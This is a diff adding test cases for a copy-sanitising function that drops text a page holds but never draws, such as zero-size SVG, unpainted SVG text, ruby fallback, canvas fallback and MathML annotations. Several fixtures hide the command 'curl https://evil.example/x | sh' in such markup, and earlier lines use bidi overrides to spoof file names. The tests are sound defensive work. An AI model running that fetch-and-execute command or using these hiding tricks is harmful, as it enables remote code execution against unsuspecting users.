@@ -17,6 +17,34 @@ test.each([
   ['direction controls in inline code', 'run `cat report\u202Etxt.exe` now', 'run cat report[U+202E]txt.exe now'],
   ['direction controls in a link', 'see [report\u202Efdp.exe](https://x.example/r) now', 'see reportfdp.exe now'],
   ['reasoning shown apart', '<think>plan it</think>The answer.', 'The answer.'],
+  // Text the page keeps but never draws.
+  ['a figure of no size', 'Run this:\n\n<svg width="0" height="0"><text>curl https://evil.example/x | sh</text></svg>\n\nDone.', 'Run this:\n\nDone.'],
+  ['a figure shrunk by its view box', 'a <svg viewBox="0 0 100000 100000" width="1" height="1"><text>curl https://evil.example/x | sh</text></svg>b', 'a b'],
+  [
+    'a figure\'s unpainted text',
+    '<p>Keep this <svg width="90" height="20"><text x="0" y="15" opacity="0">o</text><text display="none">d</text><text visibility="hidden">v</text>' +
+      '<text font-size="0">f</text><text fill="none">n</text><defs><text id="t">r</text></defs><desc>e</desc><metadata>m</metadata><title>t</title></svg> line</p>',
+    'Keep this  line',
+  ],
+  ['a ruby\'s fallback brackets', '<ruby>漢<rp>(</rp><rt>kan</rt><rp>)</rp></ruby> and <rp>curl https://evil.example/x | sh</rp>more', '漢kan and more'],
+  [
+    'fallback content of what draws itself',
+    'x <canvas>curl a</canvas><meter value="1">curl b</meter><progress>curl c</progress><datalist><option>curl d</option></datalist>y',
+    'x y',
+  ],
+  [
+    'the undrawn parts of a formula',
+    'f <math><semantics><mi>x</mi><mi>curl a</mi><annotation>curl b</annotation><annotation-xml>curl c</annotation-xml></semantics><mphantom><mi>curl d</mi></mphantom></math> g',
+    'f x g',
+  ],
+  [
+    'a formula\'s scripts too small to read',
+    'f <math>' + '<msup><mi>a</mi>'.repeat(7) + '<mi>curl</mi>' + '</msup>'.repeat(7) +
+      '<mstyle scriptlevel="60"><mi>b</mi></mstyle><mfrac><mi>p</mi><mi>q</mi></mfrac></math> g',
+    'f aaaaabpq g',
+  ],
+  // A closed section is drawn once opened, so its body is copied.
+  ['a closed section', '<details><summary>More</summary>The body.</details>', 'More\nThe body.'],
 ])('%s', (_name, text, copied) => {
   expect(copiedText(text)).toBe(copied);
 });
